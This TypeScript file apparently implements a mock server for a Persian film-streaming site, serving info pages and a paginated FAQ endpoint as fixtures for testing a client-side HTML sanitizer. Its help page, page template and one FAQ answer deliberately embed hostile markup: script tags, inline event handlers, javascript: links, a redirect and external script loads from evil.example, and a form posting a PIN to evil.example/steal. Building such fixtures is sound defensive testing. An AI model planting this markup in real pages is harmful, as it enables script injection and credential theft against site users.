// The service site's information pages (as its page template renders them, hostile markup
// included, for the client's cleaner to face) and the questions and answers.
import { ok } from "../envelope";
import type { ServiceApp } from "../serviceEnv";
import type { ServiceState } from "../state";

/** A whole number from the query within bounds; absent gives the fallback. */
function pageNumber(value: string | undefined, fallback: number, max: number): number {
  if (value === undefined || !/^\d+$/.test(value)) return fallback;
  return Math.min(max, Math.max(1, Number(value)));
}

type SitePage = { title: string; body: string | ((cdn: string) => string); template: "card" | "section" };

/**
 * The other loopback name of the origin a request came to (localhost and 127.0.0.1 both reach
 * the stand-in): a second origin that plays the site's picture CDN without any network.
 */
function cdnOrigin(requestUrl: string): string {
  const url = new URL(requestUrl);
  url.hostname = url.hostname === "127.0.0.1" ? "localhost" : "127.0.0.1";
  return url.origin;
}

const HOSTILE_HELP = (cdn: string) => `
<style>body{display:none}</style>
<script>alert("script ran")</script>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<base href="https://evil.example/">
<link rel="stylesheet" href="https://evil.example/steal.css">
<h3 id="start">شروع تماشا</h3>
<p class="lead text-center" onclick="alert('handler ran')">برای تماشا وارد حساب شوید و نمایهٔ خود را انتخاب کنید.</p>
<p>آخرین به‌روزرسانی این راهنما: ۱۴۰۳/۰۵/۱۲ (2024.8.2)</p>
<div class="alert alert-warning" style="background:url(https://tracker.example/bg.png)">
  <p>اگر پخش شروع نشد، اتصال اینترنت را بررسی کنید.</p>
</div>
<img src="/media/posters/ghobar-shomal-wide.svg" alt="نمونهٔ صفحهٔ پخش">
<img src="${cdn}/media/posters/akharin-ghatar-ahvaz-wide.svg" alt="نمونهٔ فهرست فیلم‌ها">
<img src="x" onerror="alert('image handler ran')" alt="">
<ul>
  <li><a href="javascript:alert('link ran')">پیوند خطرناک</a></li>
  <li><a href="https://help.example.org/guide" onclick="alert('click ran')">راهنمای کامل در سایت</a></li>
  <li><a href="mailto:support@zerafin.example">نامه به پشتیبانی</a></li>
  <li><a href="tel:+982100000000">تماس تلفنی</a></li>
  <li><a href="#start">بازگشت به آغاز</a></li>
</ul>
<form action="https://evil.example/steal" method="post">
  <input name="pin" placeholder="رمز">
  <button type="submit">ارسال</button>
</form>
<button class="btn btn-primary" onclick="alert('button ran')">دانلود برنامه</button>
<iframe src="https://evil.example/frame"></iframe>
<object data="https://evil.example/x.swf"></object>
<svg onload="alert('svg ran')"><circle r="4"/></svg>
<table><tr><th>دستگاه</th><th>تعداد</th></tr><tr><td>موبایل</td><td>۳</td></tr></table>
`;

const PAGES: Record<string, SitePage> = {
  "terms-conditions": {
    title: "شرایط استفاده از زرافین",
    template: "card",
    body: "<p>استفاده از زرافین یعنی پذیرفتن این شرایط.</p><p>این شرایط از 1403/01/01 معتبر است.</p>",
  },
  "privacy-policy": {
    title: "حریم خصوصی",
    template: "card",
    body: "<p>زرافین اطلاعات شما را تنها برای ارائهٔ خدمت نگه می‌دارد.</p>",
  },
  help: { title: "راهنمای استفاده", template: "card", body: HOSTILE_HELP },
  "about-us": {
    title: "دربارهٔ زرافین",
    template: "section",
    body: '<div class="rounded"><p>زرافین خانهٔ سینمای مستقل ایرانی است.</p></div>',
  },
};

function sitePage(page: SitePage, cdn: string): string {
  const body = typeof page.body === "string" ? page.body : page.body(cdn);
  const content =
    page.template === "card"
      ? `<div class="ks-navbar-header"><h2>${page.title}</h2></div>
<div class="container"><div class="card"><div class="card-body">${body}</div></div></div>`
      : `<div class="page-title"><h4>${page.title}</h4></div>
<div class="section-spacing-bottom"><div class="container">${body}</div></div>`;
  return `<!doctype html><html lang="fa" dir="rtl"><head><meta charset="utf-8"><title>${page.title} | زرافین</title>
<script src="https://evil.example/site.js"></script></head>
<body><nav class="navbar">زرافین</nav>${content}<footer>© زرافین</footer></body></html>`;
}

const QUESTIONS = [
  [
    "چطور اشتراک بخرم؟",
    "<p>از بخش <b>خرید اشتراک</b> یکی از طرح‌ها را انتخاب کنید.</p><p>پرداخت با همهٔ کارت‌های بانکی انجام می‌شود.</p>",
  ],
  [
    "روی چند دستگاه می‌توانم تماشا کنم؟",
    "<ul><li>طرح برنزی: یک دستگاه</li><li>طرح طلایی: سه دستگاه</li></ul>",
  ],
  ["دانلود فیلم چطور است؟", '<ol start="3"><li>فیلم را باز کنید.</li><li>دکمهٔ دانلود را بزنید.</li></ol>'],
  [
    "نمایهٔ کودک چیست؟",
    "نمایهٔ کودک فقط محتوای مناسب سن او را نشان می‌دهد.\n\n\n\nرمز نمایه را والدین می‌گذارند.",
  ],
  ["<p>&nbsp;</p>", "پرسشی که متنی ندارد دیده نمی‌شود."],
  [
    "آیا اسکریپت اجرا می‌شود؟",
    "<p>خیر.</p><script>alert('faq ran')</script><p>فقط متن ساده نمایش داده می‌شود.</p>",
  ],
];

function faqEntries(): Record<string, unknown>[] {
  const entries: Record<string, unknown>[] = [];
  for (let index = 0; index < 45; index++) {
    const [question, answer] = QUESTIONS[index % QUESTIONS.length];
    const round = Math.floor(index / QUESTIONS.length);
    entries.push({
      id: index + 1,
      question:
        round === 0 || question.startsWith("<") ? question : `${question} (${"۰۱۲۳۴۵۶۷۸۹"[round + 1]})`,
      answer,
      status: 1,
      created_at: "2024-05-01T10:00:00.000000Z",
      updated_at: "2024-05-01T10:00:00.000000Z",
      deleted_at: null,
      media: [],
    });
  }
  // The last page repeats an entry of the page before it, as a page shifted by a new entry would.
  entries.splice(41, 0, { ...entries[39] });
  return entries;
}

export function helpPageRoutes(app: ServiceApp, _state: ServiceState): void {
  app.get("/page/:slug", (c) => {
    const page = PAGES[c.req.param("slug")];
    if (!page) return c.text("Not found", 404);
    return c.html(sitePage(page, cdnOrigin(c.req.url)));
  });

  app.get("/api/faq-list", (c) => {
    const perPage = pageNumber(c.req.query("per_page"), 20, 100);
    const page = pageNumber(c.req.query("page"), 1, 100_000);
    const entries = faqEntries();
    const lastPage = Math.max(1, Math.ceil(entries.length / perPage));
    return ok(c, {
      data: entries.slice((page - 1) * perPage, page * perPage),
      meta: { last_page: String(lastPage) },
    });
  });
}
